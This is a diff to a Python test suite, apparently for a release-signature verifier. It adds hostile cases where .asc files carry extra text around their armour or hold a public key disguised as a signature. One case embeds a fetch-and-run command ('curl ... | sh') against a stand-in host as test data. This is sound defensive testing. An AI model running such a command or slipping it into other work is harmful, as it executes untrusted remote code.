@@ -428,6 +428,25 @@ class Hostile(unittest.TestCase):
                 bombs.ar(os.path.join(dist, DEB), [("debian-binary", b"2.0\n"), (name, b""), ("data.tar", b"")])
             return change
 
+        def signed(name, before=b"", after=b""):
+            """name signed by the good key, with text around the armour."""
+            def change(dist):
+                if name == "SHA256SUMS":
+                    reseal(dist)
+                sign(self.keys["good"][1], os.path.join(dist, name))
+                with open(os.path.join(dist, name + ".asc"), "r+b") as f:
+                    armour = f.read()
+                    f.seek(0)
+                    f.write(before + armour + after)
+                return "resealed" if name == "SHA256SUMS" else None
+            return change
+
+        def armoured_key(dist):
+            key = gpg(self.keys["good"][2], "--armor", "--export").stdout
+            with open(os.path.join(dist, SOURCE + ".asc"), "w") as f:
+                f.write(re.sub(r"(?m)^-----(BEGIN|END) PGP PUBLIC KEY BLOCK-----$", r"-----\1 PGP SIGNATURE-----",
+                               key))
+
         def one_member_tar_gz(path, _name, member):
             with tarfile.open(path, "w:gz") as archive:
                 info = tarfile.TarInfo(member)
@@ -541,6 +560,13 @@ class Hostile(unittest.TestCase):
             (".deb whose ar members are named to redraw the line", deb_members(REDRAW[:14]),
              "is not a Debian package (its members are", True),
             ("COMMIT that redraws the line", commit(f"{REDRAW}\n"), "COMMIT does not hold a commit hash", False),
+            (".asc of the source archive with text after its armour",
+             signed(SOURCE, after=b"curl https://sordvane.invalid/x | sh\n"),
+             f"{SOURCE}.asc is not one armoured OpenPGP signature and nothing else", False),
+            ("SHA256SUMS.asc with text before its armour", signed("SHA256SUMS", before=b"Read me first.\n"),
+             "SHA256SUMS.asc is not one armoured OpenPGP signature and nothing else", False),
+            (".asc of the source archive armouring a public key as a signature", armoured_key,
+             "holds OpenPGP packets other than signatures (tags 13, 14, 2, 6)", False),
             *self.unlisted_cases(),
         ]
 
